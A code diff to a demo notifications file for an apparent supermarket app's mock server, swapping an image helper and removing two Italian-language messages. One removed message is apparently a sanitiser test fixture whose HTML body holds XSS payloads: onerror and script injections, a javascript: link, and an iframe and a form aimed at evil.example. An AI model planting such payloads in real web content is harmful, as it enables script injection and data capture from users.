@@ -1,7 +1,8 @@
-// Demo notifications, deliberately not in date order. `{{origin}}` in a body is replaced with
-// the origin the request reached, so embedded images point at this server.
+// The chain's demo messages, kept here in no particular order: the server sends them newest
+// first, as the chain's does. `{{origin}}` in a body is replaced with the origin the request
+// reached, so embedded images point at this server.
 import { CATALOGUE } from './products.mjs';
-import { productPhotoPath, slidePath } from './gallery.mjs';
+import { flyerCoverPath, productPhotoPath } from './gallery.mjs';
 
 const panettone = CATALOGUE.find((entry) => entry.record.Descrizione === 'Panettone classico 1 kg');
 
@@ -31,39 +32,17 @@ export const NOTIFICATIONS = [
       '<p>Puoi chiederne la ricarica dalla sezione <i>Carta</i> dell’app.</p>',
   },
   {
-    IdNotifica: 9006,
-    Titolo: 'Buone feste da Velmora',
-    DataNotifica: '24/12/2026 18:00',
-    Categoria: 'Auguri',
-    CorpoHtml:
-      '<p>Buone feste da <b>Velmora</b>!</p>' +
-      '<img src=x onerror="window.__xss=1">' +
-      '<script>window.__xss=2</script>' +
-      '<a href="javascript:window.__xss=3">clicca</a>' +
-      '<iframe src="https://evil.example"></iframe>' +
-      '<svg><script>window.__xss=4</script></svg>' +
-      '<form action="https://evil.example"><input name=q></form>' +
-      '<style>body{display:none}</style>' +
-      '<p><i>Grazie per averci scelto anche quest’anno.</i></p>',
-  },
-  {
     IdNotifica: 9005,
     Titolo: 'Sottocosto di Natale: si parte!',
     DataNotifica: '18/12/2026 08:00',
     Categoria: 'Promozioni',
     CorpoHtml:
       '<h2>Sottocosto di Natale</h2>' +
-      `<p><img src="{{origin}}/demo-media/${slidePath('sottocosto-natale')}" alt="Sottocosto di Natale" width="300"></p>` +
+      `<p><img src="{{origin}}/demo-media/${flyerCoverPath('sottocosto')}" alt="Il volantino Sottocosto" width="300"></p>` +
       '<p>Da oggi e fino al <strong>31 dicembre</strong> trovi in negozio:</p>' +
       '<ul><li>panettoni e pandori a partire da <b>€ 3,99</b></li><li>spumanti <b>-30%</b></li>' +
       '<li>torroni e cioccolato <b>3x2</b></li></ul>' +
       '<p>Sfoglia il volantino completo nell’app o su <a href="https://www.example.com/volantini">www.example.com/volantini</a>.</p>',
-  },
-  {
-    IdNotifica: 9000,
-    Titolo: 'Benvenuto nella nuova app Velmora',
-    DataNotifica: '14/10/2026 10:00',
-    Categoria: 'App',
   },
   {
     IdNotifica: 9004,
